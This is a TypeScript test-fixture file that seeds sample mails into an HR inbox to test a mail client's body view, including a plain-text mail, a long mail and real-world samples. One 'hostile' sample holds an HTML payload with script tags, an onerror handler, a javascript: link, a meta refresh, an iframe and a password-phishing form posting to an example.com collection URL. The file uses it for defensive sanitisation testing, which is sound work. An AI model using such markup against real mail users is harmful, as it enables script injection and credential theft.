import { addFixtureMail, type FixtureOwner } from './fixtureMail.js';
import type { Db } from './index.js';
import { REAL_WORLD_BODIES } from './realWorldBodies.js';

// Mails in hr's inbox whose bodies test the client's body view, the same whatever the size of the
// generated mail. The hostile one is stored as an attacker would send it: the body page serves it
// unchanged and the client must make it harmless.

export interface BodyFixture {
  /** "安全检查样例": scripts, handlers, a javascript: link, a refresh, a form and a frame. */
  hostile: number;
  /** "纯文本样例": no HTML body at all. */
  plain: number;
  /** "长邮件样例": forty paragraphs, far taller than the view's first 500 points. */
  tall: number;
  /** "员工通讯样例", "报价单样例", "GBK 编码样例" (see realWorldBodies). */
  newsletter: number;
  quotation: number;
  gbk: number;
}

export const BODY_FIXTURE_MAILS = 3 + REAL_WORLD_BODIES.length;

/** What any script of the hostile mail would set, on its own window and on the app's. */
export const SCRIPT_SENTINEL = '__mailScriptRan';
const RUN = `parent.${SCRIPT_SENTINEL} = 1; window.top.${SCRIPT_SENTINEL} = 1`;

export const HOSTILE_TEXT = '这是一封安全检查邮件';
export const HOSTILE_LINK = 'https://example.com/safety-notes';
const HOSTILE_HTML = `<meta http-equiv="refresh" content="0;url=https://example.com">
<p>${HOSTILE_TEXT}</p>
<script>${RUN}</script>
<p><img src="x" alt="" onerror="${RUN}"></p>
<p><a href="javascript:${RUN}">点我查看详情</a></p>
<form action="https://example.com/collect" method="post">
<input type="password" name="password" placeholder="邮箱密码"><button type="submit">验证身份</button>
</form>
<iframe src="https://example.com/" width="300" height="150"></iframe>
<p>正规链接：<a href="${HOSTILE_LINK}">安全须知</a></p>`;

export const PLAIN_TEXT = '这是一封纯文本邮件，没有 HTML 正文。\n\n赵敏';

export const TALL_PARAGRAPHS = 40;
const tallText = Array.from(
  { length: TALL_PARAGRAPHS },
  (_, i) => `第 ${i + 1} 段：这封邮件很长，用来检查正文视图的高度随内容而定。`,
);

/** Newest first, a little below the seed's newest mail, so they lead hr's inbox. */
const DATES = [
  '2025-06-20 17:40:00',
  '2025-06-20 17:35:00',
  '2025-06-20 17:30:00',
  '2025-06-20 17:25:00',
  '2025-06-20 17:20:00',
  '2025-06-20 17:15:00',
];

export function seedBodyFixture(db: Db, owner: FixtureOwner, inboxId: number): BodyFixture {
  const add = (subject: string, date: string, text: string, html: string) =>
    addFixtureMail(db, owner, {
      fixture: 'body-fixture',
      folderId: inboxId,
      box: 'SJX',
      subject,
      date,
      text,
      html,
    });
  const hostile = add('安全检查样例', DATES[0], `${HOSTILE_TEXT}\n\n正规链接：${HOSTILE_LINK}`, HOSTILE_HTML);
  const plain = add('纯文本样例', DATES[1], PLAIN_TEXT, '');
  const tall = add(
    '长邮件样例',
    DATES[2],
    tallText.join('\n\n'),
    tallText.map((p) => `<p>${p}</p>`).join('\n'),
  );
  const [newsletter, quotation, gbk] = REAL_WORLD_BODIES.map((mail, i) =>
    add(mail.subject, DATES[3 + i], mail.text, mail.html),
  );
  return { hostile, plain, tall, newsletter, quotation, gbk };
}
